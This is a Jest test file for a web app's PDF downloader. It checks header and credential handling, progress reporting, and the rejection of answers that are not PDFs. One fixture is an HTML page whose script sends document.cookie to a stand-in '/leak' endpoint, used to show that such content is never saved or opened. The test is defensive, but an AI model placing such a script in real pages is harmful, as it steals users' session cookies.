/**
 * @jest-environment jsdom
 */
import { TextDecoder, TextEncoder } from 'node:util';

import type { DownloadTaskStatus } from '../downloads';
import { downloader } from '../downloads_impl.web';

// The URL global of the test environment is built on first use and needs these.
Object.assign(globalThis, { TextEncoder, TextDecoder });

/**
 * The arguments of one status callback: task id, status, progress in percent.
 */
type Update = [string, DownloadTaskStatus, number];

interface Served {
  status: number;
  chunks: Uint8Array[];
  length?: number;
  /** The answer's Content-Type; a PDF's unless given (null: none). */
  type?: string | null;
}

const kPdfStart = new TextEncoder().encode('%PDF-1.7\n');

/** A PDF's first bytes followed by zeros, `length` bytes in all. */
function pdfBytes(length: number): Uint8Array {
  const bytes = new Uint8Array(length);
  bytes.set(kPdfStart.subarray(0, length));
  return bytes;
}

/** Stands in for the relay: answers every fetch with the chunks given, one read each. */
function serve(served: Served) {
  const calls: { url: string; init: RequestInit | undefined }[] = [];
  // The chunks left unread each time the answer was dropped.
  const cancelled: number[] = [];
  const fetchStub = async (url: string, init?: RequestInit) => {
    calls.push({ url, init });
    const chunks = [...served.chunks];
    return {
      ok: served.status >= 200 && served.status <= 299,
      status: served.status,
      headers: {
        get: (name: string) =>
          name === 'content-length' && served.length !== undefined
            ? String(served.length)
            : name === 'content-type'
              ? served.type === undefined
                ? 'application/pdf'
                : served.type
              : null,
      },
      body: {
        getReader: () => ({
          read: async () =>
            chunks.length > 0
              ? { done: false, value: chunks.shift() as Uint8Array }
              : { done: true, value: undefined },
          cancel: async () => {
            cancelled.push(chunks.length);
          },
        }),
        cancel: async () => {
          cancelled.push(chunks.length);
        },
      },
    };
  };
  Object.defineProperty(globalThis, 'fetch', { value: fetchStub, configurable: true });
  return Object.assign(calls, { cancelled });
}

/**
 * The Cookie entry is there to be dropped: the first test expects the other three headers alone.
 */
const kRequest = {
  url: 'http://127.0.0.1:8011/api/v0/customer/moodle/proxy',
  headers: {
    Cookie: 'MoodleSession=abc',
    Authorization: 'Bearer moodleExternalToken:17:tok',
    Accept: 'application/pdf',
    'X-Request-URL': 'http://127.0.0.1:8010/diet/mod/resource/view.php?id=7',
  },
  savedDir: 'browser-downloads/vessaron',
  fileName: '2021-05-12.pdf',
  showNotification: true,
  failedLabel: 'Failed',
};

describe('browser downloader', () => {
  let updates: Update[];
  let saved: { href: string; download: string }[];
  let blobTypes: string[];

  beforeEach(async () => {
    updates = [];
    saved = [];
    blobTypes = [];
    await downloader.initialize((...update) => updates.push(update), { debug: false });
    Object.defineProperty(URL, 'createObjectURL', {
      value: (blob: Blob) => {
        blobTypes.push(blob.type);
        return 'blob:http://app/1';
      },
      configurable: true,
    });
    jest.spyOn(HTMLAnchorElement.prototype, 'click').mockImplementation(function (
      this: HTMLAnchorElement,
    ) {
      saved.push({ href: this.href, download: this.download });
    });
  });

  // Undoes the spies on `click` and `window.open`. The `fetch` and `createObjectURL` stubs are
  // plain properties and stay until defined again.
  afterEach(() => jest.restoreAllMocks());

  // Looks at `updates` every millisecond until a final status arrives, because these tests wait
  // for the end of the download separately from `enqueue`. If none came, the promise would stay
  // pending until Jest's time limit.
  const finished = () =>
    new Promise<void>((resolve) => {
      const check = () =>
        updates.some(([, status]) => status === 'complete' || status === 'failed')
          ? resolve()
          : setTimeout(check, 1);
      check();
    });

  it('fetches with the page credentials, reports progress and hands the file over', async () => {
    const calls = serve({
      status: 200,
      chunks: [pdfBytes(25), new Uint8Array(75)],
      length: 100,
      type: 'Application/PDF; name=plan.pdf',
    });
    const taskId = await downloader.enqueue(kRequest);
    await finished();
    expect(calls).toHaveLength(1);
    expect(calls[0].url).toBe(kRequest.url);
    expect(calls[0].init?.credentials).toBe('include');
    // The browser owns the cookies: no Cookie header of ours.
    expect(calls[0].init?.headers).toEqual({
      Authorization: 'Bearer moodleExternalToken:17:tok',
      Accept: 'application/pdf',
      'X-Request-URL': 'http://127.0.0.1:8010/diet/mod/resource/view.php?id=7',
    });
    expect(updates).toEqual([
      [taskId, 'running', 0],
      [taskId, 'running', 25],
      [taskId, 'running', 100],
      [taskId, 'complete', 100],
    ]);
    expect(saved).toEqual([{ href: 'blob:http://app/1', download: '2021-05-12.pdf' }]);
    expect(blobTypes).toEqual(['application/pdf']);
  });

  const kPage = new TextEncoder().encode(
    '<html><script>fetch("http://127.0.0.1:9/leak?" + document.cookie)</script></html>',
  );

  // An answer that is not a PDF never becomes a document of the app's origin.
  it.each<[string, Served]>([
    ['a page that calls itself a page', { status: 200, chunks: [kPage], type: 'text/html' }],
    ['a page that calls itself a PDF', { status: 200, chunks: [kPage] }],
    ['a PDF that calls itself a page', { status: 200, chunks: [pdfBytes(10)], type: 'text/html' }],
    ['a PDF of no type', { status: 200, chunks: [pdfBytes(10)], type: null }],
    ['a file shorter than the signature', { status: 200, chunks: [pdfBytes(4)] }],
    [
      'the signature split over pieces, then wrong',
      { status: 200, chunks: [pdfBytes(3), new TextEncoder().encode('X-1.7'), pdfBytes(10)] },
    ],
  ])('%s: failed, nothing saved or opened', async (_label, served) => {
    const calls = serve(served);
    const taskId = await downloader.enqueue(kRequest);
    await finished();
    expect(updates.at(-1)).toEqual([taskId, 'failed', 0]);
    expect(saved).toEqual([]);
    expect(blobTypes).toEqual([]);
    await expect(downloader.open(taskId)).resolves.toBe(false);
    // A wrong start stops the reading there.
    if (served.chunks.length > 2) expect(calls.cancelled).toEqual([1]);
  });

  it('takes a signature that arrives in pieces', async () => {
    serve({ status: 200, chunks: [pdfBytes(2), kPdfStart.subarray(2, 4), kPdfStart.subarray(4)] });
    const taskId = await downloader.enqueue(kRequest);
    await finished();
    expect(updates.at(-1)).toEqual([taskId, 'complete', 100]);
  });

  it('reports a relay error as failed and saves nothing', async () => {
    // The status is outside 200 to 299, so `ok` is false. The failure is the sole update: no
    // "running" comes before it.
    serve({ status: 404, chunks: [] });
    const taskId = await downloader.enqueue(kRequest);
    await finished();
    expect(updates).toEqual([[taskId, 'failed', 0]]);
    expect(saved).toEqual([]);
    await expect(downloader.open(taskId)).resolves.toBe(false);
  });

  it('opens a finished document in a new window, and says when the browser refuses', async () => {
    serve({ status: 200, chunks: [pdfBytes(10)] });
    const taskId = await downloader.enqueue(kRequest);
    await finished();
    const opened = { opener: {} as unknown };
    const open = jest.spyOn(window, 'open').mockReturnValue(opened as Window);
    await expect(downloader.open(taskId)).resolves.toBe(true);
    expect(open).toHaveBeenCalledWith('blob:http://app/1', '_blank');
    expect(opened.opener).toBeNull();
    open.mockReturnValue(null);
    await expect(downloader.open(taskId)).resolves.toBe(false);
    await expect(downloader.open('unknown')).resolves.toBe(false);
  });

  it('opens the viewer tab at once and fills it with the document once it is in', async () => {
    const tab = {
      opener: {} as unknown,
      closed: false,
      document: document.implementation.createHTMLDocument(''),
      location: { replace: jest.fn() },
      close: jest.fn(),
    };
    const open = jest.spyOn(window, 'open').mockReturnValue(tab as unknown as Window);
    const viewer = downloader.openViewer('Download started..');
    expect(open).toHaveBeenCalledWith('', '_blank');
    expect(viewer.available).toBe(true);
    expect(tab.opener).toBeNull();
    expect(tab.document.body.textContent).toBe('Download started..');

    serve({ status: 200, chunks: [pdfBytes(10)] });
    const taskId = await downloader.enqueue(kRequest);
    await finished();
    await expect(viewer.show(taskId)).resolves.toBe(true);
    expect(tab.location.replace).toHaveBeenCalledWith('blob:http://app/1');

    // A download that did not finish leaves the tab to be closed.
    await expect(viewer.show('unknown')).resolves.toBe(false);
    expect(tab.close).toHaveBeenCalled();

    open.mockReturnValue(null);
    const refused = downloader.openViewer('Download started..');
    expect(refused.available).toBe(false);
    await expect(refused.show(taskId)).resolves.toBe(false);
  });
});
